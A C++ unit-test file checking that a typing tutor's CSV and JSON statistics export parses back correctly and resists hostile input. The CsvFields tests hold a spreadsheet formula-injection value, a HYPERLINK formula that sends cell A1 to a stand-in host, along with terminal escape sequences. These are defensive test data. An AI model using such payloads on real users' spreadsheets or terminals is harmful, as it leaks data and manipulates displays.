// The line history exported as CSV and as JSON lines, parsed back.

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cfloat>
#include <chrono>
#include <cmath>
#include <cstdint>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <map>
#include <sstream>
#include <variant>

#include "base/charset.h"
#include "base/checked.h"
#include "base/utf8.h"
#include "shell/export.h"
#include "stats/store.h"
#include "support/line_record.h"
#include "support/raw_database.h"
#include "support/temp_folder.h"

namespace {

// --- A small CSV reader (RFC 4180: quoted fields, doubled quotes, line
// breaks inside quotes).
std::vector<std::vector<std::string>> parseCsv(const std::string& text) {
  std::vector<std::vector<std::string>> rows;
  std::vector<std::string> row;
  std::string field;
  // `any` notes that the current row has had a character or a quote. Without it, a last row of
  // just "" with no line end would leave row and field both empty and pass the check at the end.
  bool quoted = false, any = false;
  for (size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      // Tried before the closing quote, or the first of a doubled pair would end the field: "a""b"
      // reads as a"b. A quote that is the last character of the text has no partner and so closes
      // the field.
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      quoted = true;
      any = true;
    } else if (c == ',') {
      row.push_back(field);
      field.clear();
    } else if (c == '\n') {
      // No comma follows a row's last field, so the line end has to store it. A blank line
      // therefore gives a row with one empty field, not a row with none.
      row.push_back(field);
      rows.push_back(row);
      row.clear();
      field.clear();
      any = false;
    } else {
      field += c;
      any = true;
    }
  }
  EXPECT_FALSE(quoted) << "an open quote at the end";
  EXPECT_TRUE(row.empty() && field.empty() && !any) << "no line end after the last row";
  return rows;
}

// --- A small JSON reader: objects, arrays, strings, numbers.
struct Json;
using JsonObject = std::map<std::string, Json>;
using JsonArray = std::vector<Json>;
// One parsed value, with std::monostate for null. The accessors throw when the value is of another
// kind, and [] throws for a key that is not there, so a wrong row fails its test instead of
// reading as a default.
struct Json {
  std::variant<std::monostate, double, std::string, JsonArray, JsonObject> v;
  bool null() const { return std::holds_alternative<std::monostate>(v); }
  const std::string& str() const { return std::get<std::string>(v); }
  double num() const { return std::get<double>(v); }
  const JsonArray& arr() const { return std::get<JsonArray>(v); }
  const Json& operator[](const std::string& k) const { return std::get<JsonObject>(v).at(k); }
  size_t size() const { return std::get<JsonObject>(v).size(); }
};

class JsonReader {
 public:
  explicit JsonReader(const std::string& t) : t_(t) {}
  Json value() {
    skip();
    if (at('{')) return object();
    if (at('[')) return array();
    if (at('"')) return Json{string()};
    if (t_.compare(i_, 4, "null") == 0) {
      i_ += 4;
      return Json{};
    }
    size_t end = i_;
    while (end < t_.size() && std::string("-+.0123456789eE").find(t_[end]) != std::string::npos)
      ++end;
    if (end == i_) throw std::runtime_error("bad value at " + std::to_string(i_));
    const double d = std::stod(t_.substr(i_, end - i_));
    i_ = end;
    return Json{d};
  }
  bool atEnd() {
    skip();
    return i_ == t_.size();
  }

 private:
  bool at(char c) const { return i_ < t_.size() && t_[i_] == c; }
  void expect(char c) {
    skip();
    if (!at(c))
      throw std::runtime_error(std::string("expected ") + c + " at " + std::to_string(i_));
    ++i_;
  }
  void skip() {
    while (i_ < t_.size() && (t_[i_] == ' ' || t_[i_] == '\n')) ++i_;
  }
  Json object() {
    expect('{');
    JsonObject o;
    skip();
    if (at('}')) {
      ++i_;
      return Json{o};
    }
    for (;;) {
      skip();
      std::string k = string();
      expect(':');
      o.emplace(k, value());
      skip();
      if (at(',')) {
        ++i_;
        continue;
      }
      expect('}');
      return Json{o};
    }
  }
  Json array() {
    expect('[');
    JsonArray a;
    skip();
    if (at(']')) {
      ++i_;
      return Json{a};
    }
    for (;;) {
      a.push_back(value());
      skip();
      if (at(',')) {
        ++i_;
        continue;
      }
      expect(']');
      return Json{a};
    }
  }
  std::string string() {
    expect('"');
    std::string s;
    while (i_ < t_.size() && t_[i_] != '"') {
      const auto c = static_cast<unsigned char>(t_[i_++]);
      if (c < 32 || c == 127) throw std::runtime_error("raw control character in a string");
      if (c != '\\') {
        s += static_cast<char>(c);
        continue;
      }
      const char e = t_.at(i_++);
      switch (e) {
        case '"':
          s += '"';
          break;
        case '\\':
          s += '\\';
          break;
        case '/':
          s += '/';
          break;
        case 'n':
          s += '\n';
          break;
        case 'r':
          s += '\r';
          break;
        case 't':
          s += '\t';
          break;
        case 'u': {
          const long cp = std::stol(t_.substr(i_, 4), nullptr, 16);
          i_ += 4;
          if (cp >= 0xA0) throw std::runtime_error("only ASCII and C1 escapes are expected");
          if (cp < 128) {
            s += static_cast<char>(cp);
          } else {
            s += static_cast<char>(0xC0 | (cp >> 6));
            s += static_cast<char>(0x80 | (cp & 0x3F));
          }
          break;
        }
        default:
          throw std::runtime_error("bad escape");
      }
    }
    expect('"');
    return s;
  }
  const std::string& t_;
  size_t i_ = 0;
};

constexpr int64_t kWhen = 1'700'000'000;  // 2023-11-14T22:13:20Z

class ExportTest : public ::testing::Test {
 protected:
  // Two lines: one with the characters a CSV or JSON writer must take care
  // of, one left with Esc; and a third without keys that is never stored.
  void fill() {
    stats::Store store((dir / "vx.db").string());
    stats::LineRecord a;
    a.whenUtc = kWhen;
    a.mode = "sentence";
    a.keys = 7;
    a.errors = 2;
    a.seconds = 1.25;
    a.keysPerMinute = 288;
    a.accuracy = 66;
    a.wordsPerMinute = 96;
    a.words = 2;
    // Sample `a,"b\` then a tab and an é (130 in the tutor's codes, kept as
    // its code point); typed with two wrong.
    const std::string sample = "a,\"b\\\t\x82";
    const std::string typed = "a;\"b\\ \x82";
    for (size_t i = 0; i < sample.size(); ++i)
      a.strikes.push_back({charset::toCodePoint(static_cast<uint8_t>(sample[i])),
                           charset::toCodePoint(static_cast<uint8_t>(typed[i])),
                           static_cast<uint32_t>(i * 100)});
    store.recordLine(a);
    stats::LineRecord b;
    b.whenUtc = kWhen + 61;
    b.mode = "course";
    b.courseLine = 7;
    b.keys = 20;
    b.seconds = 0.5;
    b.end = stats::LineEnd::escaped;
    b.strikes = {{'x', 'x', 0}, {'y', 'y', 210}};
    store.recordLine(b);
    ASSERT_FALSE(store.failed()) << store.failure();
  }

  // Runs the export with standard output and standard error captured.
  int exportAs(const std::string& format, const std::vector<std::string>& args) {
    std::stringstream o, e;
    // std::cout and std::cerr outlive the two local streams, so their own buffers must be back in
    // place before this method returns. Each call replaces `out` and `err`; look at them before
    // the next one.
    auto* oldOut = std::cout.rdbuf(o.rdbuf());
    auto* oldErr = std::cerr.rdbuf(e.rdbuf());
    const int status = runExport(format, args);
    std::cout.rdbuf(oldOut);
    std::cerr.rdbuf(oldErr);
    out = o.str();
    err = e.str();
    return status;
  }

  testsupport::TempFolder folder{"export"};
  const std::filesystem::path dir = folder.path();
  const std::string record = folder.file("vx.rec");
  std::string out, err;
};

TEST_F(ExportTest, CsvHasAHeaderAndReadsBack) {
  fill();
  ASSERT_EQ(exportAs("csv", {record}), 0) << err;
  EXPECT_EQ(err, "");
  const auto rows = parseCsv(out);
  ASSERT_EQ(rows.size(), 3u) << out;
  const std::vector<std::string> header = {
      "line",     "when", "mode", "course_line", "keys",  "errors",   "seconds", "keys_per_minute",
      "accuracy", "wpm",  "wpm5", "words",       "ended", "expected", "typed",   "ms"};
  EXPECT_EQ(rows[0], header);
  const std::vector<std::string> first = {"1",
                                          "2023-11-14T22:13:20Z",
                                          "sentence",
                                          "0",
                                          "7",
                                          "2",
                                          "1.250",
                                          "288",
                                          "66",
                                          "96",
                                          "57",
                                          "2",
                                          "done",
                                          "a,\"b\\\\\\x09\xC3\xA9",
                                          "a;\"b\\\\ \xC3\xA9",
                                          "0 100 200 300 400 500 600"};
  EXPECT_EQ(rows[1], first);
  // Left with Esc after two keys: the keys struck, and no speed.
  const std::vector<std::string> second = {"2",       "2023-11-14T22:14:21Z",
                                           "course",  "7",
                                           "2",       "0",
                                           "0.500",   "",
                                           "100",     "",
                                           "",        "0",
                                           "escaped", "xy",
                                           "xy",      "0 210"};
  EXPECT_EQ(rows[2], second);
}

TEST_F(ExportTest, JsonIsOneObjectALineAndReadsBack) {
  fill();
  ASSERT_EQ(exportAs("json", {record}), 0) << err;
  std::istringstream lines(out);
  std::vector<Json> objects;
  for (std::string line; std::getline(lines, line);) {
    JsonReader reader(line);
    objects.push_back(reader.value());
    EXPECT_TRUE(reader.atEnd()) << line;
  }
  ASSERT_EQ(objects.size(), 2u) << out;
  const Json& a = objects[0];
  EXPECT_EQ(a["line"].num(), 1);
  EXPECT_EQ(a["when"].str(), "2023-11-14T22:13:20Z");
  EXPECT_EQ(a["mode"].str(), "sentence");
  EXPECT_EQ(a["keys"].num(), 7);
  EXPECT_EQ(a["errors"].num(), 2);
  EXPECT_DOUBLE_EQ(a["seconds"].num(), 1.25);
  EXPECT_EQ(a["keys_per_minute"].num(), 288);
  EXPECT_EQ(a["accuracy"].num(), 66);
  EXPECT_EQ(a["wpm"].num(), 96);
  EXPECT_EQ(a["wpm5"].num(), 57);
  EXPECT_EQ(a["ended"].str(), "done");
  const auto& k = a["strikes"].arr();
  ASSERT_EQ(k.size(), 7u);
  EXPECT_EQ(k[1]["expected"].str(), ",");
  EXPECT_EQ(k[1]["typed"].str(), ";");
  EXPECT_EQ(k[2]["expected"].str(), "\"");
  EXPECT_EQ(k[4]["expected"].str(), "\\");
  EXPECT_EQ(k[5]["expected"].str(), "\t");
  EXPECT_EQ(k[5]["typed"].str(), " ");
  EXPECT_EQ(k[6]["typed"].str(), "\xC3\xA9");
  EXPECT_EQ(k[6]["ms"].num(), 600);
  EXPECT_EQ(objects[1]["course_line"].num(), 7);
  EXPECT_EQ(objects[1]["ended"].str(), "escaped");
  EXPECT_EQ(objects[1]["keys"].num(), 2);
  EXPECT_TRUE(objects[1]["keys_per_minute"].null());
  EXPECT_TRUE(objects[1]["wpm"].null());
  EXPECT_TRUE(objects[1]["wpm5"].null());
  EXPECT_EQ(objects[1]["strikes"].arr().size(), 2u);
}

// The standard words a minute: keys a minute over five, truncated, in the
// column after the tutor's own WPM and in the JSON object alike. `fff jjj`
// at 482 keys a minute is 123 of the tutor's words but 96 standard ones.
TEST(ExportStandardWpm, IsKeysPerMinuteOverFiveTruncated) {
  const struct {
    uint32_t keysPerMinute, wordsPerMinute;
    stats::LineEnd end;
    std::string wpm, wpm5;  // empty: no speed
  } cases[] = {
      {0, 0, stats::LineEnd::done, "0", "0"},
      {4, 1, stats::LineEnd::done, "1", "0"},
      {5, 1, stats::LineEnd::done, "1", "1"},
      {482, 123, stats::LineEnd::done, "123", "96"},
      {999, 200, stats::LineEnd::done, "200", "199"},
      {4294967295u, 4294967295u, stats::LineEnd::done, "4294967295", "858993459"},
      // A line left before its end has no speed, in either words.
      {482, 123, stats::LineEnd::escaped, "", ""},
      {482, 123, stats::LineEnd::skipped, "", ""},
  };
  const std::vector<std::string> header = parseCsv(csvHeader()).at(0);
  const auto column =
      checked::narrow<size_t>(std::find(header.begin(), header.end(), "wpm5") - header.begin());
  ASSERT_LT(column, header.size());
  ASSERT_EQ(header.at(column - 1), "wpm");
  for (const auto& c : cases) {
    SCOPED_TRACE(std::to_string(c.keysPerMinute) + " keys a minute, ended " +
                 std::to_string(static_cast<int>(c.end)));
    stats::StoredLine line;
    line.id = 1;
    line.line.mode = "sentence";
    line.line.keys = 7;
    line.line.keysPerMinute = c.keysPerMinute;
    line.line.wordsPerMinute = c.wordsPerMinute;
    line.line.end = c.end;
    line.line.strikes = {{'a', 'a', 0}};
    const auto rows = parseCsv(csvRow(line));
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(rows[0].at(column), c.wpm5);
    EXPECT_EQ(rows[0].at(column - 1), c.wpm);
    const std::string object = jsonRow(line);
    JsonReader reader(object);
    const Json j = reader.value();
    if (c.wpm5.empty()) {
      EXPECT_TRUE(j["wpm5"].null());
    } else {
      EXPECT_EQ(std::to_string(static_cast<uint64_t>(j["wpm5"].num())), c.wpm5);
    }
  }
}

TEST_F(ExportTest, NoDatabaseIsAFailureAnEmptyOneTheHeaderAlone) {
  EXPECT_EQ(exportAs("csv", {record}), 1);
  EXPECT_EQ(out, "");
  EXPECT_NE(err.find("no statistics yet"), std::string::npos) << err;
  EXPECT_NE(err.find((dir / "vx.db").string()), std::string::npos) << err;
  EXPECT_FALSE(std::filesystem::exists(dir / "vx.db"));  // the export makes none

  fill();
  testsupport::RawDatabase(folder.file("vx.db")).exec("DELETE FROM strikes; DELETE FROM lines;");
  EXPECT_EQ(exportAs("csv", {record}), 0) << err;
  EXPECT_EQ(out, csvHeader());
  EXPECT_EQ(exportAs("json", {record}), 0) << err;
  EXPECT_EQ(out, "");
}

TEST_F(ExportTest, AnUnreadableDatabaseFailsWithItsReason) {
  // A SQLite file starts with a fixed header, which 2048 letters z do not have, so SQLite turns
  // the file down when it is read.
  std::ofstream(dir / "vx.db") << std::string(2048, 'z');
  EXPECT_EQ(exportAs("json", {record}), 1);
  EXPECT_EQ(out, "");
  EXPECT_NE(err.find("file is not a database"), std::string::npos) << err;
}

// A pipe in the place of the database or of its -wal file: refused at once.
TEST_F(ExportTest, APipeInTheDatabasesPlaceIsRefusedAtOnce) {
  for (const char* suffix : {"", "-wal", "-shm"}) {
    SCOPED_TRACE(suffix);
    std::filesystem::remove_all(dir);
    std::filesystem::create_directory(dir);
    // With the empty suffix the pipe takes the place of the database itself. For the other two a
    // real database must be there first, or the export would stop at its absence and never come to
    // the pipe beside it.
    if (*suffix != '\0') fill();
    const std::string fifo = (dir / "vx.db").string() + suffix;
    // mkfifo fails when the name is taken, and a -wal or -shm file may have been left by fill().
    std::filesystem::remove(fifo);
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
    // Opening a pipe that has no writer normally blocks, so the time is checked as well as the
    // message.
    const auto start = std::chrono::steady_clock::now();
    EXPECT_EQ(exportAs("csv", {record}), 1);
    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(2));
    EXPECT_EQ(out, "");
    EXPECT_NE(err.find("not a plain file"), std::string::npos) << err;
  }
}

TEST_F(ExportTest, TheDefaultRecordIsVxRecInTheCurrentDirectory) {
  fill();
  const auto old = std::filesystem::current_path();
  std::filesystem::current_path(dir);
  const int status = exportAs("csv", {});
  // The current directory belongs to the whole process. It is put back before the first check, so
  // that a failure here can not leave later tests in a directory that TearDown removes.
  std::filesystem::current_path(old);
  EXPECT_EQ(status, 0) << err;
  EXPECT_EQ(parseCsv(out).size(), 3u);
}

TEST_F(ExportTest, AFailedWriteEndsWithStatusOne) {
  fill();
  // What is already buffered must go out before descriptor 1 is changed, or it would be sent to
  // /dev/full and lost.
  std::fflush(stdout);
  const int saved = dup(1);
  // On Linux each write to this device fails as if the disk were full.
  const int full = open("/dev/full", O_WRONLY);
  ASSERT_GE(full, 0);
  dup2(full, 1);
  std::stringstream e;
  auto* oldErr = std::cerr.rdbuf(e.rdbuf());
  // Called directly and not through exportAs(), which swaps the buffer of std::cout: the rows
  // would then land in a string and never meet the failing descriptor.
  const int status = runExport("csv", {record});
  // The failed write leaves error marks on both streams. Unless they are cleared, the output of
  // later tests through them would be dropped or taken as failed.
  std::cout.clear();
  std::clearerr(stdout);
  std::cerr.rdbuf(oldErr);
  dup2(saved, 1);
  close(full);
  close(saved);
  EXPECT_EQ(status, 1);
  EXPECT_NE(e.str().find("can not write to standard output"), std::string::npos) << e.str();
}

// A stored line with one strike of `expected` typed as `typed`.
stats::StoredLine storedLine(const std::string& mode, uint8_t expected = 'a', uint8_t typed = 'a') {
  stats::StoredLine l;
  l.id = 1;
  l.line.whenUtc = kWhen;
  l.line.mode = mode;
  l.line.keys = 1;
  l.line.seconds = 0.5;
  l.line.keysPerMinute = 120;
  l.line.accuracy = 100;
  l.line.strikes = {{expected, typed, 0}};
  return l;
}

// The fields of one CSV row as written, quotes and all.
std::vector<std::string> rawFields(const std::string& row) {
  // Starts with one field, as a row without commas still has one. The quotes are kept, unlike in
  // parseCsv, so that a test can see whether a field was quoted. A doubled quote flips `quoted`
  // twice and so leaves it as it was.
  std::vector<std::string> fields(1);
  bool quoted = false;
  // The last character, the row's line end, is left off. The row must not be empty, or the size
  // less one would wrap round.
  for (char c : row.substr(0, row.size() - 1)) {
    if (c == '"') quoted = !quoted;
    if (c == ',' && !quoted) {
      fields.emplace_back();
    } else {
      fields.back() += c;
    }
  }
  return fields;
}

// Nothing a terminal acts on: no C0 control but the row's end, no DEL, no
// C1 (as a character or a stray byte), and well-formed UTF-8 throughout.
void expectShowable(const std::string& out) {
  for (size_t i = 0; i < out.size(); ++i) {
    const auto c = static_cast<unsigned char>(out[i]);
    EXPECT_TRUE(c >= 32 ? c != 127 : c == '\n')
        << "byte " << int{c} << " at " << i << " of " << out;
  }
  EXPECT_EQ(utf8::valid(out), out);
  EXPECT_EQ(out.find("\xc2\x80"), std::string::npos);
  for (unsigned char c1 = 0x80; c1 <= 0x9F; ++c1)
    EXPECT_EQ(out.find(std::string("\xc2") + static_cast<char>(c1)), std::string::npos) << int{c1};
}

TEST(CsvFields, ControlsAreEscapedFormulasDefusedAndBlanksQuoted) {
  struct Case {
    std::string mode, field;
  } cases[] = {
      {"sentence", "sentence"},
      {"\x1b]0;PWNED\a", "\"\\x1b]0;PWNED\\x07\""},  // retitles the terminal, raw
      {"a\\b", "a\\\\b"},                            // a backslash is the escape's own
      {"\xc2\x9b"
       "2J\x9b",
       "\\xc2\\x9b2J\\x9b"},  // C1 CSI, as a character and a stray byte
      {"caf\xc3\xa9 \xe2\x80\x9b", "caf\xc3\xa9 \xe2\x80\x9b"},  // text beyond ASCII stays
      {"bad\xff", "bad\\xff"},
      {std::string("n\0l", 3), "\"n\\x00l\""},  // a NUL never written
      {"=HYPERLINK(\"http://e.x/?\"&A1,\"ok\")",
       "\"'=HYPERLINK(\"\"http://e.x/?\"\"&A1,\"\"ok\"\")\""},
      {"+1", "'+1"},
      {"-1", "'-1"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tx", "\"'\\x09x\""},
      {"\rx", "\"'\\x0dx\""},
      {"a=b", "a=b"},   // only a formula's first character
      {"'=1", "''=1"},  // a guard of its own is guarded, so "=1" reads otherwise
      {"'x", "''x"},
      {"a\tb", "\"a\\x09b\""},  // a tab is quoted
      {" lead", "\" lead\""},
      {"trail ", "\"trail \""},
      {"x,y", "\"x,y\""},
  };
  for (const auto& c : cases) {
    const std::string row = csvRow(storedLine(c.mode));
    expectShowable(row);
    const auto fields = rawFields(row);
    ASSERT_EQ(fields.size(), 16u) << row;
    EXPECT_EQ(fields[2], c.field) << row;
  }
}

TEST(CsvFields, TypedAndExpectedTextsAreGuardedNumbersAreNot) {
  struct Case {
    uint8_t expected, typed;
    std::string expectedField, typedField;
  } cases[] = {
      {'=', '-', "'=", "'-"},
      {'@', '+', "'@", "'+"},
      {27, 7, "\"\\x1b\"", "\"\\x07\""},  // ESC expected, BEL typed
      {'a', 0, "a", ""},                  // a NUL key is left out
      {0, 'x', "", "x"},                  // past the end of the line
      {'\\', '\t', "\\\\", "\"'\\x09\""},
  };
  for (const auto& c : cases) {
    const std::string row = csvRow(storedLine("sentence", c.expected, c.typed));
    expectShowable(row);
    const auto fields = rawFields(row);
    ASSERT_EQ(fields.size(), 16u) << row;
    EXPECT_EQ(fields[13], c.expectedField) << row;
    EXPECT_EQ(fields[14], c.typedField) << row;
  }
  // Numbers keep their sign.
  stats::StoredLine l = storedLine("course");
  l.line.courseLine = -3;
  const auto fields = rawFields(csvRow(l));
  EXPECT_EQ(fields[3], "-3");
}

TEST(ExportDates, OutOfRangeTimesAreEmptyNeverUndefined) {
  // The limits are the first second of year 0 and the last of year 9999, the years that four
  // digits can write. One second beyond either gives an empty CSV field and a JSON null, as do the
  // two ends of int64_t.
  struct Case {
    int64_t when;
    std::string text;
  } cases[] = {
      {INT64_MIN, ""},
      {INT64_MAX, ""},
      {-62'167'219'201, ""},
      {-62'167'219'200, "0000-01-01T00:00:00Z"},
      {-1, "1969-12-31T23:59:59Z"},
      {0, "1970-01-01T00:00:00Z"},
      {253'402'300'799, "9999-12-31T23:59:59Z"},
      {253'402'300'800, ""},
  };
  for (const auto& c : cases) {
    stats::StoredLine l = storedLine("sentence");
    l.line.whenUtc = c.when;
    EXPECT_EQ(rawFields(csvRow(l))[1], c.text) << c.when;
    const std::string row = jsonRow(l);
    JsonReader reader(row);
    const Json j = reader.value();
    if (c.text.empty()) {
      EXPECT_TRUE(j["when"].null()) << c.when;
    } else {
      EXPECT_EQ(j["when"].str(), c.text);
    }
  }
}

// A stored character that is no code point (past U+10FFFF, below 0 as the
// database may hold it, a surrogate) is written as U+FFFD in both formats.
TEST(ExportCharacters, NoCharacterIsWrittenAsTheReplacement) {
  stats::StoredLine l = storedLine("sentence");
  l.line.strikes = {
      {0x110000, U'a', 0}, {static_cast<char32_t>(-1), 0xD800, 0}, {0x10FFFF, 0x7FFFFFFF, 0}};
  const std::string row = csvRow(l);
  expectShowable(row);
  const std::string bad = "\xEF\xBF\xBD", last = "\xF4\x8F\xBF\xBF";
  EXPECT_EQ(rawFields(row)[13], bad + bad + last) << row;
  EXPECT_EQ(rawFields(row)[14], "a" + bad + bad) << row;
  const std::string json = jsonRow(l);
  expectShowable(json);
  JsonReader reader(json);
  const Json j = reader.value();
  const JsonArray& strikes = j["strikes"].arr();
  ASSERT_EQ(strikes.size(), 3u) << json;
  EXPECT_EQ(strikes[1]["expected"].str(), bad);
  EXPECT_EQ(strikes[1]["typed"].str(), bad);
  EXPECT_EQ(strikes[2]["expected"].str(), last);
}

TEST(ExportJson, ValidWhateverTheDatabaseHolds) {
  struct Case {
    double seconds;
    std::string mode, modeRead;
  } cases[] = {
      {HUGE_VAL, "sentence", "sentence"},
      {-HUGE_VAL, "s\xff\xfe", "s\xEF\xBF\xBD\xEF\xBF\xBD"},
      {std::nan(""),
       "\xc2\x9d"
       "0;X\xc2\x9c",
       "\xc2\x9d"
       "0;X\xc2\x9c"},  // C1 escaped, read back
      {1e300, std::string("a\0\x1b", 3), std::string("a\0\x1b", 3)},
      {DBL_MAX, "sentence", "sentence"},
      {-0.5, "sentence", "sentence"},
      {4294967295.0, "sentence", "sentence"},
      {0, "sentence", "sentence"},
  };
  for (const auto& c : cases) {
    stats::StoredLine l = storedLine(c.mode);
    l.line.seconds = c.seconds;
    const std::string row = jsonRow(l);
    expectShowable(row);
    JsonReader reader(row);
    Json j;
    ASSERT_NO_THROW(j = reader.value()) << row;
    EXPECT_TRUE(reader.atEnd()) << row;
    EXPECT_EQ(j["mode"].str(), c.modeRead) << row;
    // No line takes more than the 32-bit seconds of the tutor's times, nor
    // less than none: such seconds are written as none, never as 309 digits.
    if (c.seconds >= 0 && c.seconds <= 4294967295.0) {
      EXPECT_DOUBLE_EQ(j["seconds"].num(), c.seconds) << row;
      const std::string csvSeconds = rawFields(csvRow(l))[6];
      EXPECT_DOUBLE_EQ(std::stod(csvSeconds), c.seconds);
    } else {
      EXPECT_TRUE(j["seconds"].null()) << row;
      EXPECT_EQ(rawFields(csvRow(l))[6], "");
    }
  }
}

// As the tutor stores them: a course line of 39 left with Esc after 10 right
// keys in 1.19 s, and a sentence line ended with Enter after 3 keys, one wrong.
TEST(ExportFigures, ALineNotFinishedHasTheKeysStruckAndNoSpeed) {
  stats::StoredLine esc = storedLine("course");
  esc.line.keys = 39;
  // The 29 keys never reached, 39 - 10, stand as errors in the record. The export is expected to
  // count the ten strikes instead, which gives 10 keys, no errors and 100 percent.
  esc.line.errors = 29;
  esc.line.seconds = 1.19;
  esc.line.keysPerMinute = 1964;
  esc.line.accuracy = 25;
  esc.line.wordsPerMinute = 503;
  esc.line.words = 10;
  esc.line.end = stats::LineEnd::escaped;
  esc.line.strikes.assign(10, {'a', 'a', 119});
  stats::StoredLine enter = storedLine("sentence");
  enter.line.keys = 40;
  enter.line.errors = 38;
  enter.line.keysPerMinute = 6335;
  enter.line.end = stats::LineEnd::skipped;
  // Two right of three is 66.67 percent, and the row is expected to cut it to 66.
  enter.line.strikes = {{'a', 'a', 0}, {'b', 'x', 80}, {'c', 'c', 90}};
  // This line still has the single strike from storedLine(), so the 39 keys and 2 errors expected
  // below can come only from the record: a finished line is not counted again from its strikes.
  stats::StoredLine done = storedLine("sentence");
  done.line.keys = 39;
  done.line.errors = 2;
  done.line.keysPerMinute = 310;
  done.line.accuracy = 94;
  done.line.wordsPerMinute = 62;
  struct Case {
    const stats::StoredLine& line;
    std::string keys, errors, kpm, accuracy, wpm;
  } cases[] = {
      {esc, "10", "0", "", "100", ""},
      {enter, "3", "1", "", "66", ""},
      {done, "39", "2", "310", "94", "62"},  // a finished line as scored
  };
  for (const auto& c : cases) {
    const auto f = rawFields(csvRow(c.line));
    // Field 6, the seconds, is left out, as it is not among the figures compared here.
    EXPECT_EQ((std::vector<std::string>{f[4], f[5], f[7], f[8], f[9]}),
              (std::vector<std::string>{c.keys, c.errors, c.kpm, c.accuracy, c.wpm}))
        << csvRow(c.line);
    const std::string row = jsonRow(c.line);
    JsonReader reader(row);
    const Json j = reader.value();
    EXPECT_EQ(j["keys"].num(), std::stod(c.keys));
    EXPECT_EQ(j["errors"].num(), std::stod(c.errors));
    EXPECT_EQ(j["accuracy"].num(), std::stod(c.accuracy));
    EXPECT_EQ(j["keys_per_minute"].null(), c.kpm.empty());
    EXPECT_EQ(j["wpm"].null(), c.wpm.empty());
  }
}

// A database that breaks half way, after far more lines than are written at
// a time: nothing of it reaches standard output.
TEST_F(ExportTest, AReadFailureHalfWayWritesNothing) {
  const std::string db = (dir / "vx.db").string();
  {
    stats::Store store(db);
    const stats::LineRecord l =
        testsupport::lineOf({.sample = std::string(40, 'a'), .when = kWhen, .seconds = 0});
    for (int i = 0; i < 3000; ++i) store.recordLine(l);
    ASSERT_FALSE(store.failed()) << store.failure();
  }
  // The lines table's last leaf page, overwritten.
  testsupport::RawDatabase raw(db);
  const int64_t page = raw.integer(
      "SELECT pageno FROM dbstat WHERE name = 'lines' AND pagetype = 'leaf' "
      "ORDER BY path DESC LIMIT 1");
  ASSERT_GT(page, 0) << raw.error();
  raw.close();
  {
    std::fstream f(db, std::ios::in | std::ios::out | std::ios::binary);
    f.seekp((page - 1) * 4096);
    f << std::string(4096, '\xA5');
  }
  // Half way indeed: the lines before the broken page make more than one
  // piece of output.
  size_t readBefore = 0;
  {
    stats::Store store(db, stats::Store::Access::read);
    EXPECT_FALSE(store.forEachLine([&](const stats::StoredLine& line) {
      readBefore += csvRow(line).size();
      return true;
    }));
  }
  EXPECT_GT(readBefore, 2u * 64 * 1024);

  EXPECT_EQ(exportAs("csv", {record}), 1);
  EXPECT_EQ(out, "");
  EXPECT_NE(err.find("can not read the statistics"), std::string::npos) << err;
  EXPECT_EQ(exportAs("json", {record}), 1);
  EXPECT_EQ(out, "");
}

}  // namespace

// A class server's lines: learner and class first, the line's UUID as its id.
TEST(ServerExport, LearnerAndClassComeFirst) {
  stats::ServerLine s;
  s.learner = "o'brien, j";
  s.className = "4b";
  s.id = "0b0e3c1a-6f1e-4c59-9d3e-2b8f1e0a7c11";
  s.line.whenUtc = 1700000000;
  s.line.mode = "drill";
  s.line.keys = 1;
  s.line.strikes = {{97, 98, 0}};
  EXPECT_EQ(csvServerHeader().rfind("learner,class,line,when,mode,", 0), 0u);
  EXPECT_EQ(csvServerRow(s),
            "\"o'brien, "
            "j\",4b,0b0e3c1a-6f1e-4c59-9d3e-2b8f1e0a7c11,2023-11-14T22:13:20Z,drill,0,1,0,0.000,0,"
            "0,0,0,0,"
            "done,a,b,0\n");
  const std::string json = jsonServerRow(s);
  JsonReader reader(json);
  const Json j = reader.value();
  EXPECT_EQ(j["learner"].str(), "o'brien, j");
  EXPECT_EQ(j["class"].str(), "4b");
  EXPECT_EQ(j["line"].str(), s.id);
  EXPECT_EQ(j["strikes"].arr()[0]["typed"].str(), "b");
  // The local export is as it was.
  EXPECT_EQ(jsonRow({7, s.line}).rfind("{\"line\":7,\"when\":", 0), 0u);
}
